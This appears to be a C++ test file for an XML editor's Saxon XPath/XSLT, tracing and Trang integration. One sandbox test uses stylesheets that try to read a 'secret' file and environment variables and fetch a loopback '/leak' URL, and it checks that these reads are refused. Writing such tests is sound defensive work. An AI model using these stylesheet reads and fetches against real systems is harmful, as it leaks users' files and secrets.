  const Ref<IxMarkupDocument> D = New<TxMarkupDocument>();
  ASSERT_TRUE(D->LoadText__PARALLEL__(nullptr, false, Text + u"\n</r>"));
  const Ref<IyFiletype> F = New<CyFiletype>(New<CyURL>(URL("stale.xml")), false, idXML, false, UTF8Encoding());
  D->setFiletype(F);
  const Ref<IyRewindableInputStream> Worker = New<CyEditorRewindableInputStream__THREAD_SAFE__>(D);
  const Ref<IyXMLInputData> In = New<CyXMLInputDataFromRewindableInputStream>(F, Worker);
  const int32_t Before = References(Worker);
  for (const bool Edit : {false, true}) {
    SCOPED_TRACE(Edit ? "edited" : "unchanged");
    if (Edit) D->setText(D->CreateMarkupPoint(1, 1), D->CreateMarkupPoint(1, 1), u"<!---->");
    bool Stopped = false;
    Ref<IyXMLErrs> E;
    Ref<IXMLDOMDocument2> Doc;
    std::thread([&] {
      JavaVMInstance()->AttachCurrentThread();
      const TyXYZ30ThreadID ID = CyXYZ30::Add();
      CyXYZ30::Start(ID);
      try {
        Doc = New<CySaxonHE12XOMProcessor>()->OpenXMLDOMDocument(In, E);
      } catch (const CyXYZ30StoppedException&) {
        Stopped = true;
      }
      Doc = nullptr;
      CyXYZ30::Remove(ID);
      JavaVMInstance()->DetachCurrentThread();
    }).join();
    EXPECT_EQ(Stopped, Edit);
    EXPECT_FALSE(E) << Reasons(E);
    EXPECT_EQ(References(Worker), Before) << "Java's reference released";
  }
}

TEST_F(SaxonTest, TreesKnowTheirKindPositionsAndNames) {
  auto P = New<CySaxonHE12XOMProcessor>();
  EXPECT_EQ(JavaProcessorsU8(P->getProcessorInfo()->getNameWithVersion()).rfind("Saxon-HE 9.9", 0), 0u);
  auto T = Tree("<a x='1'>\n  <b y='2'/>\n  <c/>\n</a>");
  ASSERT_TRUE(T);
  EXPECT_EQ(T->Filetype()->getID(), idXML);
  EXPECT_EQ(JavaProcessorsU8(P->GetAllElementNames(T)->getText(u",")), "a,b,c,");
  EXPECT_EQ(P->GetAllAttributeNames(T)->getCount(), 2);
  auto Found = P->Find(T, 2, 20);
  ASSERT_TRUE(Found);
  EXPECT_EQ(JavaProcessorsU8(Found->Get_nodeName()), "b");
  EXPECT_FALSE(P->FindTree(T, 1, 1));

  Ref<IyXMLErrs> E;
  EXPECT_FALSE(P->OpenXOMInputTreeFromXMLInputData(Input("bad.xml", "<a><b></a>"), E));
  EXPECT_TRUE(E);
  auto JSON = P->OpenXOMInputTreeFromXMLInputData(Remote(u"file:///j.json", "{\"k\": [1, 2]}", idJSON), E);
  ASSERT_TRUE(JSON) << Reasons(E);
  Ref<IyXMLErr> X;
  EXPECT_EQ(Items(New<CySaxonHE12XPathProcessor>(u"3.1")->EvaluateFromXOMInputTree(u"?k?2", JSON, nullptr, X)), u"2");
}

TEST_F(SaxonTest, XPathVersionsPrefixesParametersAndErrors) {
  auto T = Tree("<p:a xmlns:p='urn:p'><p:b>1</p:b><p:b>2</p:b></p:a>");
  auto M = New<CyXMLPrefixMappings>();
  M->setNamespaceURIByPrefix(u"q", u"urn:p");
  auto P = New<CyXSLTParameters>();
  P->Add(u"n", u"", u"3");
  struct {
    const char16_t* Version;
    const char16_t* Expression;
    const char16_t* Expected;
  } Cases[] = {
      {u"1.0", u"count(//q:b)", u"2"},
      {u"1.0", u"//q:b[1] + 1", u"2"},
      {u"2.0", u"for $i in //q:b return $i * 10", u"10|20"},
      {u"3.1", u"map{'k': //q:b[2]/string()}?k", u"2"},
      {u"3.1", u"$n * 2", u"6"},
      {u"3.1", u"1 &lt; 2", u"true"},  // a reference as written in an attribute
      // The standard prefixes of XPath 3.1's maps, arrays and mathematics.
      {u"3.1", u"map:keys(map{'a':1})", u"a"},
      {u"3.1", u"array:size([1])", u"1"},
      {u"3.1", u"math:sqrt(16)", u"4"},
  };
  for (const auto& C : Cases) {
    Ref<IyXMLErr> X;
    auto L = New<CySaxonHE12XPathProcessor>(C.Version)->EvaluateFromXOMInputTree(C.Expression, T, M, P, X);
    EXPECT_FALSE(X) << JavaProcessorsU8(C.Expression) << ": " << (X ? JavaProcessorsU8(X->getReason()) : "");
    EXPECT_EQ(Items(L), C.Expected) << JavaProcessorsU8(C.Expression);
  }
  Ref<IyXMLErr> X;
  // A prefix the caller binds is the caller's.
  auto Own = New<CyXMLPrefixMappings>();
  Own->setNamespaceURIByPrefix(u"map", u"urn:p");
  EXPECT_EQ(Items(New<CySaxonHE12XPathProcessor>(u"3.1")->EvaluateFromXOMInputTree(u"count(//map:b)", T, Own, X)),
            u"2");
  EXPECT_FALSE(X);
  auto L = New<CySaxonHE12XPathProcessor>(u"3.1")->EvaluateFromXOMInputTree(u"//q:b[", T, M, X);
  ASSERT_TRUE(X);
  EXPECT_EQ(JavaProcessorsU8(X->getReasonID()), "XPST0003");
  // Saxon sees "1 < 2 +" and stops at its end; the caller wrote "&lt;".
  New<CySaxonHE12XPathProcessor>(u"3.1")->EvaluateFromXOMInputTree(u"1 &lt; 2 +", T, M, X);
  ASSERT_TRUE(X);
  EXPECT_EQ(X->getLocation()->getLinepos(), 11);
  auto Nodes = New<CySaxonHE12XPathProcessor>(u"3.1")->EvaluateFromXOMInputTree(u"//q:b", T, M, X);
  ASSERT_TRUE(Nodes);
  EXPECT_EQ(Nodes->getLength(), 2);
  EXPECT_EQ(Nodes->getItemType(0), NODE_ELEMENT);
  ASSERT_TRUE(Nodes->getItem(1));
  EXPECT_EQ(JavaProcessorsU8(Nodes->getItem(1)->Get_nodeName()), "p:b");
}

TEST_F(SaxonTest, SaxonLocationsOfOneNode) {
  auto D = Input("loc.xml", "<a>\n  <b id='1'/>\n  <c/>\n</a>");
  auto Loc = XMLSaxonLocationFromXPath(D, u"/a/b/@id");
  ASSERT_TRUE(Loc);
  EXPECT_EQ(Loc->getLine(), 2);
  EXPECT_EQ(JavaProcessorsU8(Loc->getAttributeName()), "id");
  auto Element = XMLSaxonLocationFromXPath(D, u"/a/b");
  ASSERT_TRUE(Element);
  EXPECT_EQ(Element->getLine(), 2);
  EXPECT_EQ(JavaProcessorsU8(Element->getAttributeName()), "");
  EXPECT_FALSE(XMLSaxonLocationFromXPath(D, u"/a/*"));
  EXPECT_FALSE(XMLSaxonLocationFromXPath(D, u"/a/none"));
  EXPECT_FALSE(XMLSaxonLocationFromXPath(D, u"/a/["));
  EXPECT_LT(Element->CompareToObject(Loc), 0);
}

TEST_F(SaxonTest, SelectNodesFromAJavaDOMNode) {
  Ref<IyXMLErrs> E;
  auto Doc = New<CySaxonHE12XOMProcessor>()->OpenXMLDOMDocument(
      Input("dom.xml", "<a xmlns:p='urn:p'>\n<p:b/>\n<p:b/><c/></a>"), E);
  ASSERT_TRUE(Doc) << Reasons(E);
  auto Root = Doc->Get_documentElement();
  auto M = New<CyXMLPrefixMappings>();
  M->setNamespaceURIByPrefix(u"q", u"urn:p");
  auto L = GetSharedXMLDOM()->SelectNodes(Root, u"q:b", M);
  ASSERT_TRUE(L);
  ASSERT_EQ(L->getLength(), 2);
  EXPECT_TRUE(GetSharedXMLDOM()->AreSame(L->getItem(0), Root->Get_childNodes()->Get_item(1)));
  EXPECT_EQ(L->getXMLMoodyPint(0)->getLine(), 2);
  // An expression Saxon rejects reports nothing to the caller.
  auto Bad = GetSharedXMLDOM()->SelectNodes(Root, u"q:b[", M);
  EXPECT_TRUE(!Bad || Bad->getLength() == 0);
}

class XSLTTest : public SaxonTest {
 protected:
  Ref<IyXMLInputData> Sheet(const std::string& Name, const std::string& Body) {
    return Input(Name,
                 "<xsl:stylesheet version='3.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
                 "<xsl:param name='who' select=\"'nobody'\"/><xsl:output method='text'/>" +
                     Body + "</xsl:stylesheet>");
  }
};

TEST_F(XSLTTest, ParametersMessagesAndOutput) {
  auto P = New<CySaxonHE12XSLTProcessor>();
  auto S = Sheet("s.xsl",
                 "<xsl:template match='/'><xsl:message>hello <xsl:value-of select='$who'/></xsl:message>"
                 "<xsl:message>second</xsl:message>Hi <xsl:value-of select='$who'/>, "
                 "<xsl:value-of select='count(//b)'/></xsl:template>");
  auto Params = New<CyXSLTParameters>();
  Params->Add(u"who", u"", u"tavrix");
  auto Out = New<TyBytesOut>();
  Ref<IyXMLErrs> E, Messages;
  EXPECT_TRUE(
      P->TransformFromXMLInputData(S, Params, Input("src.xml", "<a><b/><b/></a>"), Out, nullptr, false, E, Messages))
      << Reasons(E);
  EXPECT_EQ(Out->Bytes, "Hi tavrix, 2");
  EXPECT_FALSE(E);
  ASSERT_TRUE(Messages);
  EXPECT_EQ(Reasons(Messages), "hello tavrix\nsecond\n");  // raw: no full stop added
  EXPECT_EQ(Messages->getXMLErr(0)->getSeverity(), errInfo);
}

TEST_F(XSLTTest, RefusedWritesFailedOutputAndValidation) {
  auto P = New<CySaxonHE12XSLTProcessor>();
  Ref<IyXMLErrs> E, Messages;
  auto Writes = Sheet("w.xsl",
                      "<xsl:template match='/'><xsl:result-document href='written.txt'>x</xsl:result-document>"
                      "</xsl:template>");
  EXPECT_FALSE(P->TransformFromXMLInputData(Writes, nullptr, Input("src.xml", "<a/>"), New<TyBytesOut>(), nullptr,
                                            false, E, Messages));
  EXPECT_NE(Reasons(E).find("written.txt"), std::string::npos) << Reasons(E);
  EXPECT_FALSE(std::filesystem::exists(Dir / "written.txt"));

  auto Plain = Sheet("p.xsl", "<xsl:template match='/'>out</xsl:template>");
  EXPECT_FALSE(P->TransformFromXMLInputData(Plain, nullptr, Input("src.xml", "<a/>"), New<TyBytesOut>(true), nullptr,
                                            false, E, Messages));
  EXPECT_NE(Reasons(E).find("cannot be written"), std::string::npos) << Reasons(E);

  EXPECT_TRUE(P->CanValidate(Plain->getFiletype()));
  EXPECT_FALSE(P->CanValidate(Input("x.xml", "<a/>")->getFiletype()));
  EXPECT_TRUE(P->Validate(Plain, nullptr, Input("src.xml", "<a/>"), E)) << Reasons(E);
  auto Broken = Sheet("b.xsl", "<xsl:template match='/'><xsl:value-of select='1 +'/></xsl:template>");
  EXPECT_FALSE(P->Validate(Broken, nullptr, nullptr, E));
  ASSERT_TRUE(E);
  EXPECT_EQ(JavaProcessorsU8(E->getXMLErr(0)->getReasonID()), "XPST0003");
}

// What a stylesheet's functions reach. A transformation the user starts
// reads what it names: a lookup document and text beside the stylesheet, a
// file elsewhere, the environment. A run by itself (a scope of unasked reads
// for a document in another folder) reads beside the document and the
// folders it was given, and no other file, no server and no environment
// variable.
TEST_F(XSLTTest, FunctionsReachWhatAUserRunNamesAndARunByItselfOnlyItsFolders) {
  Put("sheet/lookup.xml", "<k>looked up</k>");
  Put("sheet/lookup.txt", "text beside");
  const String Near = Put("doc/near.txt", "beside the document");
  const String Elsewhere = Put("secret/s.txt", "secret");
  TyLoopbackListener Server;
  const std::string Fetch = "http://127.0.0.1:" + std::to_string(Server.Port) + "/leak?d=x";
  auto Reads = [&](const std::string& Server_) {
    return Sheet("sheet/s.xsl",
                 "<xsl:template match='/'><xsl:value-of select=\"doc('lookup.xml')\"/>,"
                 "<xsl:value-of select=\"unparsed-text-available('lookup.txt')\"/>,"
                 "<xsl:value-of select=\"unparsed-text-available('" +
                     JavaProcessorsU8(Near) + "')\"/>,<xsl:value-of select=\"unparsed-text-available('" +
                     JavaProcessorsU8(Elsewhere) +
                     "')\"/>,<xsl:value-of select=\"exists(environment-variable('PATH'))\"/>,"
                     "<xsl:value-of select=\"exists(available-environment-variables())\"/>" +
                     (Server_.empty() ? "" : ",<xsl:value-of select=\"doc-available('" + Server_ + "')\"/>") +
                     "</xsl:template>");
  };
  auto Run = [&](const Ref<IyXMLInputData>& S) {
    auto Out = New<TyBytesOut>();
    Ref<IyXMLErrs> E, Messages;
    New<CySaxonHE12XSLTProcessor>()->TransformFromXMLInputData(S, nullptr, Input("src.xml", "<a/>"), Out, nullptr,
                                                               false, E, Messages);
    return Out->Bytes + (E ? " / " + Reasons(E) : "");
  };
  EXPECT_EQ(Run(Reads("")), "looked up,true,true,true,true,true");
  {
    const TyUnaskedReads Unasked(URL("doc/d.xml"));
    // doc() of a refused document fails the transformation: the other reads
    // are asked without it.
    const std::string Refused = Run(Reads(Fetch));
    EXPECT_NE(Refused.find("is not read"), std::string::npos) << Refused;
    auto Rest = Sheet("sheet/r.xsl",
                      "<xsl:template match='/'><xsl:value-of select=\"doc-available('lookup.xml')\"/>,"
                      "<xsl:value-of select=\"unparsed-text-available('lookup.txt')\"/>,"
                      "<xsl:value-of select=\"unparsed-text-available('" +
                          JavaProcessorsU8(Near) + "')\"/>,<xsl:value-of select=\"unparsed-text-available('" +
                          JavaProcessorsU8(Elsewhere) +
                          "')\"/>,<xsl:value-of select=\"exists(environment-variable('PATH'))\"/>,"
                          "<xsl:value-of select=\"exists(available-environment-variables())\"/>,"
                          "<xsl:value-of select=\"doc-available('" +
                          Fetch + "')\"/></xsl:template>");
    EXPECT_EQ(Run(Rest), "false,false,true,false,false,false,false");
    // Nor do its modules and compile-time expressions reach the server.
    Run(Input("sheet/m.xsl",
              "<xsl:stylesheet version='3.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
              "<xsl:include href='" +
                  Fetch + "'/><xsl:template match='/' use-when=\"doc-available('" + Fetch +
                  "')\">x</xsl:template></xsl:stylesheet>"));
    EXPECT_FALSE(Server.Knocked()) << "the run by itself reached the server";
    // The folder of a schema the run reads is the run's too.
    TyUnaskedReads::AllowFolderOf(URL("sheet/s.sch"));
    EXPECT_EQ(Run(Rest), "true,true,true,false,false,false,false");
  }
  EXPECT_EQ(Run(Reads("")), "looked up,true,true,true,true,true");
}

// A call of a worker's run that computes for ever without reading ends at
// the run's time limit with the bound's reason; one whose run is stopped
// from another thread (an edit) ends with a plain stop; one that fills the
// heap ends at the memory bound with its reason. The worker's next run
// calls Java as before.
TEST_F(XSLTTest, AWorkersCallEndsAtItsTimeLimitItsStopOrItsMemoryBound) {
  const std::string Endless =
      "<xsl:template match='/'><xsl:value-of select=\"every $i in 1 to 1000000, $j in 1 to 1000000 "
      "satisfies string($i + $j) ne 'x'\"/></xsl:template>";
  const std::string Filling =
      "<xsl:template match='/'><xsl:value-of select=\"string-length(string-join(for $i in 1 to 200000000 "
      "return string($i), ','))\"/></xsl:template>";
  struct TyCase {
    const char* Name;
    const std::string& Body;
    bool TimeLimit, ByEdit;
    const char* Ended;
    const char* Reason;
  };
  const TyCase Cases[] = {
      {"time limit", Endless, true, false, "bound", "The check was stopped: it ran longer than 2 seconds."},
      {"edit", Endless, false, true, "stopped", ""},
      {"memory", Filling, false, false, "bound", "The check was stopped: it needed more than "},
  };
  auto Source = Input("src.xml", "<a/>");
  auto Plain = Sheet("ok.xsl",
                     "<xsl:template match='/'>ok<xsl:sequence select=\"unparsed-text('src.xml')\"/>"
                     "</xsl:template>");
  // One worker runs every case, each followed by a plain run.
  std::mutex Lock;
  std::condition_variable Changed;
  const TyCase* Next = nullptr;
  bool Done = false;
  std::string Ended, After;
  String Reason;
  std::atomic<TyXYZ30ThreadID> Worker{0};
  std::atomic<bool> Computing{false};
  std::thread T([&] {
    JavaVMInstance()->AttachCurrentThread();
    Worker = CyXYZ30::Add();
    for (;;) {
      const TyCase* C = nullptr;
      {
        std::unique_lock<std::mutex> L(Lock);
        Changed.wait(L, [&] { return Next || Done; });
        if (!Next) break;
        C = Next;
      }
      CyXYZ30::Start();
      if (C->TimeLimit) CyXYZ30::SetTimeLimit(std::chrono::seconds(2));
      std::string E_;
      String R;
      try {
        Ref<IyXMLErrs> E, Messages;
        Computing = true;
        New<CySaxonHE12XSLTProcessor>()->TransformFromXMLInputData(Sheet("run.xsl", C->Body), nullptr, Source,
                                                                   New<TyBytesOut>(), nullptr, false, E, Messages);
        E_ = "returned";
      } catch (const CyXYZ30BoundException& B) {
        E_ = "bound";
        R = B.Message();
      } catch (const CyXYZ30StoppedException&) {
        E_ = "stopped";
      }
      Computing = false;
      CyXYZ30::Start();
      auto Out = New<TyBytesOut>();
      Ref<IyXMLErrs> E, Messages;
      std::string A;
      try {
        New<CySaxonHE12XSLTProcessor>()->TransformFromXMLInputData(Plain, nullptr, Source, Out, nullptr, false, E,
                                                                   Messages);
        A = Out->Bytes + (E ? " / " + Reasons(E) : "");
      } catch (const std::exception& X) {
        A = "raised " + JavaProcessorsU8(ExceptionMessageW(X));
      }
      std::lock_guard<std::mutex> L(Lock);
      Ended = E_;
      Reason = R;
      After = A;
      Next = nullptr;
      Changed.notify_all();
    }
    CyXYZ30::Remove(Worker);
    JavaVMInstance()->DetachCurrentThread();
  });
  for (const TyCase& C : Cases) {
    const auto Began = std::chrono::steady_clock::now();
    {
      std::lock_guard<std::mutex> L(Lock);
      Next = &C;
      Changed.notify_all();
    }
    if (C.ByEdit) {
      while (!Computing) std::this_thread::yield();
      // Long enough for the call to be computing; a stop that came before,
      // at a read, ends it the same way.
      std::this_thread::sleep_for(std::chrono::seconds(2));
      CyXYZ30::Stop(Worker);
    }
    std::unique_lock<std::mutex> L(Lock);
    Changed.wait(L, [&] { return Next == nullptr; });
    EXPECT_EQ(Ended, C.Ended) << C.Name;
    EXPECT_EQ(JavaProcessorsU8(Reason).substr(0, std::string(C.Reason).size()), C.Reason) << C.Name;
    EXPECT_EQ(After, "ok<a/>") << C.Name << ": the next run";
    EXPECT_LT(std::chrono::steady_clock::now() - Began, std::chrono::seconds(60)) << C.Name;
  }
  {
    std::lock_guard<std::mutex> L(Lock);
    Done = true;
    Changed.notify_all();
  }
  T.join();
}

// A transformation given a trace list fills it: each start tag, text and
// comment of the output records the instruction that wrote it, the source
// node it was written for and where its own characters begin in the output.
class XSLTTraceTest : public SaxonTest {
 protected:
  struct TyRun {
    bool OK;
    std::string Bytes;
    Ref<IXMLDOMXSLTTraceList> Trace;
    Ref<IyXMLErrs> E;
  };
  TyRun Run(const std::string& Stylesheet, const std::string& Source, bool Traced = true) {
    TyRun R;
    auto Out = New<TyBytesOut>();
    if (Traced) R.Trace = TavrixXSLTTraceListFactoryInstance()->CreateTavrixXSLTTraceList();
    Ref<IyXMLErrs> Messages;
    R.OK = New<CySaxonHE12XSLTProcessor>()->TransformFromXMLInputData(
        Input("trace.xsl", Stylesheet), nullptr, Input("source.xml", Source), Out, R.Trace, false, R.E, Messages);
    R.Bytes = Out->Bytes;
    return R;
  }
  // Line and column (from 1, in UTF-16 units) where Needle begins in the output.
  static std::pair<Integer, Integer> Where(const std::string& Output, const std::string& Needle) {
    const String Text = U(Output), Sought = U(Needle);
    const size_t At = Text.find(Sought);
    EXPECT_NE(At, String::npos) << Needle;
    const size_t LineStart = At == 0 ? String::npos : Text.rfind(u'\n', At - 1);
    const Integer Line = Integer(std::count(Text.begin(), Text.begin() + Integer(At), u'\n')) + 1;
    return {Line, Integer(At - (LineStart == String::npos ? 0 : LineStart + 1)) + 1};
  }
  // The stylesheet line of the instruction that wrote the output at a position; -1 for none.
  static Integer InstructionLine(const Ref<IXMLDOMXSLTTraceList>& Trace, Integer Line, Integer Linepos) {
    auto Env = NewJavaEnv();
    auto Class = CyJavaXMLDOMXSLTTraceListClass::XMLDOMXSLTTraceListClass();
    TJavaValue A[2];
    A[0].i = Line;
    A[1].i = Linepos;
    auto Found = JavaXSLTTraceListLocationWithURLFromJavaObject(Env->CallObjectMethodA(
        Query<IyJavaObject>(Trace),
        Env->GetMethodID(Class, "findInstruction", "(II)LTavrixXSLTTraceListLocationWithURL;"), A));
    return Found ? Found->getLine() : -1;
  }
  struct TyCase {
    const char* Needle;
    Integer InstructionLine;  // in the stylesheet
    Integer SourceLine;       // of the current item; 0: not a node of the source's elements
  };
  // Each needle's entry starts exactly at the needle: the column before it belongs to another instruction.
  void ExpectEntries(const TyRun& R, std::initializer_list<TyCase> Cases) {
    ASSERT_TRUE(R.Trace);
    for (const TyCase& C : Cases) {
      const auto [Line, Linepos] = Where(R.Bytes, C.Needle);
      EXPECT_EQ(InstructionLine(R.Trace, Line, Linepos), C.InstructionLine) << C.Needle;
      EXPECT_NE(InstructionLine(R.Trace, Line, Linepos - 1), C.InstructionLine) << C.Needle;
      if (C.SourceLine == 0) continue;
      const auto Source = R.Trace->Find(Line, Linepos);
      ASSERT_TRUE(Source) << C.Needle;
      EXPECT_EQ(Source->getLine(), C.SourceLine) << C.Needle;
      EXPECT_EQ(U8(Source->getURL()), U8(URL("source.xml"))) << C.Needle;
    }
  }
  static constexpr const char* Items = "<doc>\n  <item n='1'>one</item>\n  <item n='2'>two</item>\n</doc>";
};

TEST_F(XSLTTraceTest, IndentedXMLOutputFromTemplatesCallsAndValues) {
  const std::string Stylesheet =
      "<xsl:stylesheet version='3.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>\n"  // 1
      "<xsl:output indent='yes'/>\n"                                                       // 2
      "<xsl:template match='/'>\n"                                                         // 3
      "<out>\n"                                                                            // 4
      "<xsl:apply-templates select='doc/item'/>\n"                                         // 5
      "<xsl:call-template name='tail'/>\n"                                                 // 6
      "<xsl:comment>c</xsl:comment>\n"                                                     // 7
      "</out>\n"                                                                           // 8
      "</xsl:template>\n"                                                                  // 9
      "<xsl:template match='item'>\n"                                                      // 10
      "<it n='{@n}'>\n"                                                                    // 11
      "<xsl:value-of select='.'/>\n"                                                       // 12
      "</it>\n"                                                                            // 13
      "</xsl:template>\n"                                                                  // 14
      "<xsl:template name='tail'>\n"                                                       // 15
      "<end>\n"                                                                            // 16
      "<xsl:text>x</xsl:text>\n"                                                           // 17
      "</end>\n"                                                                           // 18
      "</xsl:template>\n"                                                                  // 19
      "</xsl:stylesheet>\n";
  const TyRun R = Run(Stylesheet, Items);
  ASSERT_TRUE(R.OK) << Reasons(R.E);
  // Tracing changes nothing in the output.
  EXPECT_EQ(R.Bytes, Run(Stylesheet, Items, false).Bytes);
  ASSERT_NE(R.Bytes.find("<it n=\"2\">two</it>"), std::string::npos) << R.Bytes;
  ExpectEntries(R, {{"<out>", 4, 0},
                    {"<it n=\"1\"", 11, 2},
                    {"one", 12, 2},
                    {"<it n=\"2\"", 11, 3},
                    {"two", 12, 3},
                    {"<end>", 16, 0},
                    {"x</end>", 17, 0},
                    {"<!--c-->", 7, 0}});
  // Before the first entry there is nothing to find.
  EXPECT_FALSE(R.Trace->Find(1, 1));
  EXPECT_EQ(R.Trace->Size(), 8);
}

TEST_F(XSLTTraceTest, TextOutputCountsCharactersNotBytes) {
  // Columns count UTF-16 units of the text (a supplementary character as two), not its UTF-8 bytes.
  const std::string Stylesheet =
      "<xsl:stylesheet version='3.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>\n"  // 1
      "<xsl:output method='text'/>\n"                                                      // 2
      "<xsl:template match='/'>\n"                                                         // 3
      "<xsl:text>h\xC3\xA9 \xF0\x9F\x98\x80 </xsl:text>\n"                                 // 4
      "<xsl:for-each select='doc/item'>\n"                                                 // 5
      "<xsl:value-of select='@n'/>\n"                                                      // 6
      "<xsl:text>=</xsl:text>\n"                                                           // 7
      "<xsl:value-of select='.'/>\n"                                                       // 8
      "</xsl:for-each>\n"                                                                  // 9
      "</xsl:template>\n"                                                                  // 10
      "</xsl:stylesheet>\n";
  const std::string Source = "<doc>\n<item n='\xC3\xA9'>\xE2\x82\xAC</item>\n<item n='2'>two</item>\n</doc>";
  const TyRun R = Run(Stylesheet, Source);
  ASSERT_TRUE(R.OK) << Reasons(R.E);
  EXPECT_EQ(R.Bytes,
            "h\xC3\xA9 \xF0\x9F\x98\x80 \xC3\xA9=\xE2\x82\xAC"
            "2=two");
  EXPECT_EQ(R.Bytes, Run(Stylesheet, Source, false).Bytes);
  ExpectEntries(R, {{"h\xC3\xA9", 4, 0}, {"=\xE2\x82\xAC", 7, 2}, {"\xE2\x82\xAC", 8, 2}, {"2=", 6, 3}, {"two", 8, 3}});
}

TEST_F(XSLTTraceTest, XMLOutputWithDeclarationAndEncoding) {
  // Unindented, the text opening the output directly after the declaration,
  // and an encoding whose bytes are not the characters.
  const std::string Stylesheet =
      "<xsl:stylesheet version='3.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>\n"  // 1
      "<xsl:output encoding='ISO-8859-1'/>\n"                                              // 2
      "<xsl:template match='/'>\n"                                                         // 3
      "<xsl:text>\xC3\xA9t\xC3\xA9</xsl:text>\n"                                           // 4
      "<xsl:element name='r'>\n"                                                           // 5
      "<xsl:copy-of select='doc/item[2]'/>\n"                                              // 6
      "</xsl:element>\n"                                                                   // 7
      "</xsl:template>\n"                                                                  // 8
      "</xsl:stylesheet>\n";
  const TyRun R = Run(Stylesheet, Items);
  ASSERT_TRUE(R.OK) << Reasons(R.E);
  EXPECT_EQ(R.Bytes, Run(Stylesheet, Items, false).Bytes);
  const std::string Latin1 = "<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>\xE9t\xE9<r><item n=\"2\">two</item></r>";
  EXPECT_EQ(R.Bytes, Latin1);
  // Where the characters are as UTF-8, to find the needles by characters.
  const std::string Chars =
      "<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>\xC3\xA9t\xC3\xA9<r><item n=\"2\">two</item></r>";
  ExpectEntries({R.OK, Chars, R.Trace, R.E}, {{"\xC3\xA9t", 4, 0}, {"<r>", 5, 0}, {"<item", 6, 0}});
}

TEST_F(XSLTTraceTest, AFailingTransformationKeepsWhatWasTraced) {
  const std::string Stylesheet =
      "<xsl:stylesheet version='3.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>\n"
      "<xsl:template match='/'><a><xsl:value-of select='doc/item[1]'/>"
      "<xsl:value-of select=\"error(xs:QName('err:FOER0000'), 'stopped')\" "
      "xmlns:xs='http://www.w3.org/2001/XMLSchema' xmlns:err='http://www.w3.org/2005/xqt-errors'/></a>"
      "</xsl:template>\n</xsl:stylesheet>\n";
  const TyRun R = Run(Stylesheet, Items);
  EXPECT_FALSE(R.OK);
  EXPECT_NE(Reasons(R.E).find("stopped"), std::string::npos) << Reasons(R.E);
  // The start tag and the first value were written before the error.
  EXPECT_EQ(R.Trace->Size(), 2);
  const auto Source = R.Trace->Find(1, 1000);
  ASSERT_TRUE(Source);
  EXPECT_EQ(U8(Source->getURL()), U8(URL("source.xml")));
  // A stylesheet that does not compile traces nothing.
  const TyRun Broken =
      Run("<xsl:stylesheet version='3.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
          "<xsl:template match='/'><xsl:value-of select='1 +'/></xsl:template></xsl:stylesheet>",
          Items);
  EXPECT_FALSE(Broken.OK);
  EXPECT_EQ(Broken.Trace->Size(), 0);
}

}  // namespace

namespace {

// ------------------------------------------------------------- Trang

TEST_F(JavaProcessorsTest, TrangConvertsSamplesReadThroughTheRedirector) {
  const String Samples = Put("one.xml", "<a><b x='1'/></a>") + u" " + Put("two.xml", "<a><b/><c/></a>");
  auto Trang = TavrixProcessorFactoryInstance()->CreateTrangProcessor();
  auto Env = NewJavaEnv();
  auto Out = New<TyBytesOut>();
  auto Writer = TavrixErrorWriterFactoryInstance()->CreateJavaTavrixErrorWriter();
  const auto Convert = [&](StringView Output, const RJavaObject& Stream) {
    auto In = Env->NativeStringToJavaString(u"xml"), URLs = Env->NativeStringToJavaString(Samples),
         Type = Env->NativeStringToJavaString(Output);
    auto Redirector = TavrixRedirectorFactoryInstance()->CreateJavaTavrixRedirector();
    TJavaValue A[7];
    for (auto& V : A) V.l = nullptr;
    A[0].l = In->getID();
    A[1].l = URLs->getID();
    A[2].l = Type->getID();
    A[4].l = Stream ? Stream->getID() : nullptr;
    A[5].l = Redirector->getID();
    A[6].l = Writer->getID();
    Env->CallVoidMethodA(Trang,
                         Env->GetMethodID(Env->GetObjectClass(Trang), "convert",
                                          "(Ljava/lang/String;Ljava/lang/String;Ljava/lang/String;Ljava/lang/String;"
                                          "Ljava/io/OutputStream;LTavrixRedirector;LTavrixErrorWriter;)V"),
                         A);
  };
  Convert(u"rnc", TavrixOutputStreamFactoryInstance()->CreateJavaTavrixOutputStream(Out));
  EXPECT_EQ(JavaProcessorsU8(Env->JavaObjectToNativeString(Writer)), "");
  EXPECT_NE(Out->Bytes.find("element a"), std::string::npos) << Out->Bytes;
  EXPECT_NE(Out->Bytes.find("element c"), std::string::npos) << Out->Bytes;
  Convert(u"unknown", nullptr);
  EXPECT_NE(JavaProcessorsU8(Env->JavaObjectToNativeString(Writer)).find("Cannot convert"), std::string::npos);
}

}  // namespace

namespace {

// An XPath processor over a Java object that reports two errors at once.
class TyTwoErrorsXPath final : public CyJavaXPathProcessor {
 public:
  TyTwoErrorsXPath() : CyJavaXPathProcessor(&Made, u"Test", u"3.1") {}
  Ref<IyXOMProcessor> OpenXOMProcessor() override { return nullptr; }

 private:
  static RJavaObject Made() {
    auto Env = NewJavaEnv();
    auto Class = Env->FindClass(u"TavrixTestTwoErrors");
    auto Local = Env->NewObjectA(Class, Env->GetMethodID(Class, "<init>", "()V"), nullptr);
    return New<CyJavaObject>(Local->NewGlobalRef(), true);
  }
};

TEST(JavaXPathErrorTest, OnlyTheFirstRecordBecomesTheError) {
  Ref<IyXMLErr> X;
  auto List = New<TyTwoErrorsXPath>()->EvaluateFromXOMInputTree(u"a &amp; b", nullptr, nullptr, X);
  ASSERT_TRUE(X);
  EXPECT_EQ(JavaProcessorsU8(X->getReason()), "first.");
  EXPECT_EQ(JavaProcessorsU8(X->getReasonID()), "E1");
  EXPECT_EQ(X->getLocation()->getLinepos(), 9);  // the "b" after "&amp;", as the caller wrote it
  ASSERT_TRUE(List);                             // the list comes back with the error
  EXPECT_EQ(List->getLength(), 0);
}

}  // namespace
